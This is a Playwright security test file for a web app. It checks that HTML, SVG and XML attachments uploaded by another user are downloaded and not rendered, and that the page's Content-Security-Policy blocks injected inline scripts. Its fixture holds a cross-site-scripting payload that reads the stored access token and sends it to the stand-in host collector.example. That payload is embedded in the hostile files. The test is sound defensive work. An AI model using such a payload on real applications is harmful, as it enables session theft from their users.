import { readFileSync } from "node:fs";
import { type BrowserContext, expect, type Locator, type Page, test } from "@playwright/test";
import { join, newBoard, openBoardHome } from "./support/boards";
import {
  closeSignedInPages,
  newPerson,
  openRoomByLink,
  type Person,
  roomOf,
  signedInPage,
} from "./support/chats";
import { openPostDetail } from "./support/posts";
import { api } from "./support/welcome";

test.afterEach(closeSignedInPages);

// Each file tries what a stolen session needs: the app's storage, its window, another host.
const STEAL = `localStorage.setItem("kivo-file-ran", location.href);
try { opener.localStorage.setItem("kivo-file-ran", "opener"); } catch (e) {}
fetch("https://collector.example/t?" + localStorage.getItem("CapacitorStorage.access_token"));`;

const HOSTILE_FILES = [
  { name: "statement.html", body: `<!doctype html><p>statement</p><script>${STEAL}</script>` },
  {
    name: "chart.svg",
    body: `<svg xmlns="http://www.w3.org/2000/svg" onload='${STEAL.replaceAll("'", '"')}'><script>${STEAL}</script></svg>`,
  },
  {
    name: "feed.xml",
    body: `<?xml version="1.0"?><html xmlns="http://www.w3.org/1999/xhtml"><script>${STEAL}</script></html>`,
  },
] as const;

const PICTURE = readFileSync(new URL("../assets/images/illustration/guide_step1.png", import.meta.url));

/** Uploads the bytes to `key` through a signed address, as the app does; its stored address. */
async function upload(person: Person, key: string, name: string, body: string | Buffer): Promise<string> {
  const signed = await api("POST", "/v2/public/uploadurl", { key, fileName: name }, person.token);
  expect(signed.status).toBe(200);
  const put = await fetch(String(signed.body.uploadURL), {
    method: "PUT",
    headers: signed.body.params as Record<string, string>,
    body: typeof body === "string" ? body : new Uint8Array(body),
  });
  expect(put.status).toBe(200);
  return String(signed.body.uploadURL).split("?")[0];
}

/** Everything a page of the context opens and every request that leaves for another host. */
function watch(context: BrowserContext) {
  const opened: Page[] = [];
  const foreign: string[] = [];
  context.on("page", (page) => opened.push(page));
  context.on("request", (request) => {
    const host = new URL(request.url()).hostname;
    if (!["127.0.0.1", "localhost"].includes(host) && /^https?:/.test(request.url()))
      foreign.push(request.url());
  });
  return { opened, foreign };
}

/** Taps a file and sees it saved to the downloads, with nothing of it run and no window opened. */
async function tapAndExpectSaved(page: Page, file: Locator, name: string) {
  const seen = watch(page.context());
  const before = page.context().pages().length;
  const download = page.waitForEvent("download");
  await file.click();
  // A file downloaded again is kept beside the first as "name (1).ext".
  const [base, extension] = name.split(".");
  expect((await download).suggestedFilename()).toMatch(new RegExp(`^${base}( \\(\\d+\\))?\\.${extension}$`));
  expect(seen.opened).toEqual([]);
  expect(page.context().pages()).toHaveLength(before);
  expect(await page.evaluate(() => localStorage.getItem("kivo-file-ran"))).toBeNull();
  expect(seen.foreign).toEqual([]);
}

test("an HTML, SVG or XML file of a stranger's is saved, never run, from a post, a board's Files tab and a chat room", async ({
  browser,
}) => {
  const stranger = await newPerson("Sly", "Sender");
  const reader = await newPerson("Rae", "Reader");
  const boardId = await newBoard(stranger.token, "Inert files");
  await join(reader.token, boardId);
  const blocks = [];
  for (const [index, file] of [...HOSTILE_FILES, { name: "photo.png", body: PICTURE }].entries()) {
    const key = `upload_temp/users/${stranger.userId}/files/${Date.now()}${index}/${file.name}`;
    await upload(stranger, key, file.name, file.body);
    blocks.push({
      type: "attaches",
      data: { title: file.name, file: { key, name: file.name, extension: file.name.split(".")[1], size: 1 } },
    });
  }
  const written = await api(
    "POST",
    "/v2/posts",
    { title: `Statements ${Date.now()}`, selected_networks: [boardId], jsonBody: { blocks } },
    stranger.token,
  );
  expect(written.status).toBe(200);
  const postId = String((written.body.post as { post_id: string }).post_id);
  const channelId = await roomOf(stranger, [reader]);

  const page = await signedInPage(browser, reader.email);
  await page.goto("/");
  const detail = await openPostDetail(page, postId);
  for (const file of HOSTILE_FILES)
    await tapAndExpectSaved(
      page,
      detail.locator("[data-kivo=post-attachment]", { hasText: file.name }),
      file.name,
    );
  // A picture cannot run: it opens in a window of its own, which cannot reach the app.
  const popup = page.context().waitForEvent("page");
  await detail.locator("[data-kivo=post-attachment]", { hasText: "photo.png" }).click();
  const shown = await popup;
  expect(shown.url()).toMatch(/^blob:/);
  expect(await shown.evaluate(() => window.opener)).toBeNull();
  await shown.close();

  const home = await openBoardHome(page, boardId);
  await home.getByRole("tab", { name: "Files" }).click();
  for (const file of HOSTILE_FILES)
    await tapAndExpectSaved(page, home.locator("[data-kivo=file-item]", { hasText: file.name }), file.name);

  const room = await openRoomByLink(page, channelId);
  for (const [index, file] of HOSTILE_FILES.entries()) {
    const messageId = `m${Date.now()}${index}`;
    await upload(
      stranger,
      `upload_temp/users/${stranger.userId}/files/chats/${channelId}/${messageId}/${file.name}`,
      file.name,
      file.body,
    );
    const bubble = room
      .locator("[data-kivo=chat-message]")
      .getByRole("button", { name: "file", exact: true })
      .filter({ hasText: file.name.split(".")[1] });
    await expect(bubble).toHaveCount(1);
    await tapAndExpectSaved(page, bubble, file.name);
  }
});

test("the app's page carries its policy: an inline script or handler added to it does not run", async ({
  page,
}) => {
  await page.goto("/");
  await expect(page.locator("meta[http-equiv=Content-Security-Policy]")).toHaveCount(1);
  const refused = await page.evaluate(async () => {
    const violations: string[] = [];
    const both = new Promise<void>((resolve) =>
      document.addEventListener("securitypolicyviolation", (event) => {
        violations.push(event.violatedDirective);
        if (violations.length === 2) resolve();
      }),
    );
    const script = document.createElement("script");
    script.textContent = "document.documentElement.dataset.inlineRan = 'script'";
    document.head.append(script);
    const handler = document.createElement("img");
    handler.setAttribute("onerror", "document.documentElement.dataset.inlineRan = 'handler'");
    handler.src = "data:,";
    document.body.append(handler);
    await both;
    return { violations: violations.sort(), ran: document.documentElement.dataset.inlineRan ?? "nothing" };
  });
  expect(refused).toEqual({ violations: ["script-src-attr", "script-src-elem"], ran: "nothing" });
});
